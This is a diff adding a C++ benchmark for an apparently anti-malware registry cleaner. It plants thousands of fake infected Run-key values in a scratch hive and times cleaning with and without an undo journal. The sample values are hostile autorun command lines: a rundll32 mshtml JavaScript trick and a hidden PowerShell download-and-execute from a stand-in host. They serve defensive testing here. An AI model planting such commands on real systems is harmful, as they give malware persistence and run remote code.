@@ -1,0 +1,200 @@
+// Benchmark: a whole cleaning with and without the undo journal.
+//
+// Plants 3,000 infected autorun values (each a distinct string the cleaner
+// removes) in the Run key of a scratch user hive: a key of its own directly
+// under \Registry\User, which the cleaner visits like every loaded hive and
+// which Wine keeps in memory only. Then, in alternating rounds, runs
+// DrevanixCleaner::clean() on it once with no journal and once keeping
+// every change in a journal, planting the values again before every run.
+// Each run gets a fresh log and quarantine archive in a scratch folder, as a
+// real run does. Reports the median and best of each, their ratio
+// (journal / no journal; also the median of the rounds' own ratios, which a
+// machine whose load drifts between rounds disturbs least) and the
+// journal's size. Removes the scratch hive and folder at the end.
+//
+// Usage: cleaning_journal_bench.exe [rounds]   (default 3)
+#include "archive/Zipper.h"
+#include "cleaner/scans/DrevanixCleaner.h"
+#include "log/Globals.h"
+#include "registry/RawRegistry.h"
+#include "report/RunReport.h"
+#include "support/TempDir.h"
+
+#include <windows.h>
+
+#include <algorithm>
+#include <cstdio>
+#include <cwchar>
+#include <string>
+#include <vector>
+
+namespace {
+
+const int infectedValues = 3000;
+const wchar_t runSubpath[] = L"Software\\Microsoft\\Windows\\CurrentVersion\\Run";
+
+double seconds()
+{
+    LARGE_INTEGER now, frequency;
+    QueryPerformanceCounter(&now);
+    QueryPerformanceFrequency(&frequency);
+    return static_cast<double>(now.QuadPart) / static_cast<double>(frequency.QuadPart);
+}
+
+// Two command lines the autorun check removes; the number keeps each one
+// distinct (its own archive entry) without changing what it matches.
+std::wstring infectedCommand(int n)
+{
+    const std::wstring number = std::to_wstring(n);
+    if (n % 2 == 0)
+        return L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";document.write(" + number +
+               L");close();";
+    return L"cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
+           L".DownloadString('http://update.example.net/" +
+           number + L".ps1')\"";
+}
+
+// A hive name under \Registry\User that nothing else uses. It does not start
+// with "S", so the profile lookup of the startup-folder scan passes it by.
+std::wstring scratchHiveName()
+{
+    for (unsigned n = GetCurrentProcessId();; ++n) {
+        const std::wstring name = L"DrevanixBench-" + std::to_wstring(n);
+        if (!raw::exists(L"\\Registry\\User\\" + name)) return name;
+    }
+}
+
+// Writes every infected value into the Run key (created when missing).
+bool plant(const std::wstring& runKey)
+{
+    raw::Key key;
+    if (raw::createPath(key, runKey, 0) < 0) return false;
+    for (int n = 0; n < infectedValues; ++n) {
+        const raw::Bytes data = raw::sz(infectedCommand(n));
+        UNICODE_STRING name = raw::counted(L"Updater" + std::to_wstring(n));
+        if (ZwSetValueKey(key.handle, &name, 0, regSz, const_cast<uint8_t*>(data.data()),
+                          static_cast<ULONG>(data.size())) < 0)
+            return false;
+    }
+    return true;
+}
+
+size_t valuesLeft(const std::wstring& runKey)
+{
+    raw::Key key;
+    if (raw::open(key, nullptr, runKey, raw::keyRead) < 0) return 0;
+    return raw::values(key.handle).size();
+}
+
+uint64_t fileSize(const std::wstring& path)
+{
+    WIN32_FILE_ATTRIBUTE_DATA data;
+    if (!GetFileAttributesExW(path.c_str(), GetFileExInfoStandard, &data)) return 0;
+    return (static_cast<uint64_t>(data.nFileSizeHigh) << 32) | data.nFileSizeLow;
+}
+
+struct RunResult {
+    bool ok = false;
+    double time = 0;
+    int code = 0;
+    uint64_t journalBytes = 0;
+};
+
+// One cleaning on freshly planted values; its log, archive and journal are
+// deleted afterwards.
+RunResult cleanOnce(const TempDir& dir, const std::wstring& runKey, bool withJournal, int index)
+{
+    RunResult result;
+    if (!plant(runKey)) {
+        std::printf("cannot plant the values in %ls\n", runKey.c_str());
+        return result;
+    }
+    const std::wstring base = dir / (L"run" + std::to_wstring(index));
+    const std::wstring logPath = base + L".log", archivePath = base + L".zip", journalPath = base + L".undo";
+    report::runReport().clear();
+    if (!fileLogger.open(logPath) || !quarantineArchive.open(archivePath, false, kArchivePassword)) {
+        std::printf("cannot create the log or archive in %ls\n", dir.path().c_str());
+        return result;
+    }
+    {
+        DrevanixCleaner cleaner;
+        if (withJournal) cleaner.undoJournalPath = journalPath;
+        const double start = seconds();
+        result.code = cleaner.clean(nullptr);
+        result.time = seconds() - start;
+    }
+    quarantineArchive.close();
+    fileLogger.close();
+    result.journalBytes = fileSize(journalPath);
+
+    const size_t left = valuesLeft(runKey);
+    result.ok = left == 0 && (!withJournal || result.journalBytes > 0);
+    if (left != 0) std::printf("the cleaning left %u of the planted values\n", static_cast<unsigned>(left));
+    if (withJournal && result.journalBytes == 0) std::printf("the cleaning wrote no journal\n");
+    DeleteFileW(logPath.c_str());
+    DeleteFileW(archivePath.c_str());
+    DeleteFileW(journalPath.c_str());
+    return result;
+}
+
+double median(std::vector<double> times)
+{
+    std::sort(times.begin(), times.end());
+    const size_t n = times.size();
+    return n % 2 ? times[n / 2] : (times[n / 2 - 1] + times[n / 2]) / 2;
+}
+
+}  // namespace
+
+int wmain(int argc, wchar_t** argv)
+{
+    int rounds = 3;
+    if (argc > 1) rounds = std::max(1, static_cast<int>(std::wcstol(argv[1], nullptr, 10)));
+
+    const std::wstring hive = L"\\Registry\\User\\" + scratchHiveName();
+    const std::wstring runKey = hive + L"\\" + runSubpath;
+    TempDir dir;
+    std::printf("%d infected values in %ls, %d rounds\n", infectedValues, runKey.c_str(), rounds);
+
+    std::vector<double> plain, journal, ratios;
+    uint64_t journalBytes = 0;
+    int codes[2] = {0, 0};
+    bool ok = true;
+    int index = 0;
+    for (int round = 0; ok && round < rounds; ++round) {
+        // The order alternates, so neither side always runs first.
+        double times[2] = {0, 0};
+        for (int step = 0; ok && step < 2; ++step) {
+            const bool withJournal = (round + step) % 2 == 1;
+            const RunResult run = cleanOnce(dir, runKey, withJournal, ++index);
+            ok = run.ok;
+            times[withJournal] = run.time;
+            codes[withJournal] = run.code;
+            if (withJournal) journalBytes = run.journalBytes;
+        }
+        if (!ok) break;
+        plain.push_back(times[0]);
+        journal.push_back(times[1]);
+        ratios.push_back(times[1] / times[0]);
+        std::printf("round %d: no journal %.3f s, journal %.3f s, ratio %.2f\n", round + 1, times[0], times[1],
+                    ratios.back());
+    }
+
+    raw::deleteTree(hive, 0);
+    if (!ok) return 1;
+
+    const double plainMedian = median(plain), journalMedian = median(journal);
+    const double plainBest = *std::min_element(plain.begin(), plain.end());
+    const double journalBest = *std::min_element(journal.begin(), journal.end());
+    std::printf("cleaning, no journal:   median %.3f s, best %.3f s (result %d)\n", plainMedian, plainBest, codes[0]);
+    std::printf("cleaning, with journal: median %.3f s, best %.3f s (result %d)\n", journalMedian, journalBest,
+                codes[1]);
+    std::printf("ratio journal / no journal: of the medians %.2f, of the bests %.2f, median of the rounds %.2f\n",
+                journalMedian / plainMedian, journalBest / plainBest, median(ratios));
+    std::printf("journal cost per removed value: %.3f ms (medians)\n",
+                (journalMedian - plainMedian) * 1e3 / infectedValues);
+    std::printf("journal file: %llu bytes for %d values (%.0f bytes each)\n",
+                static_cast<unsigned long long>(journalBytes), infectedValues,
+                static_cast<double>(journalBytes) / infectedValues);
+    return 0;
+}
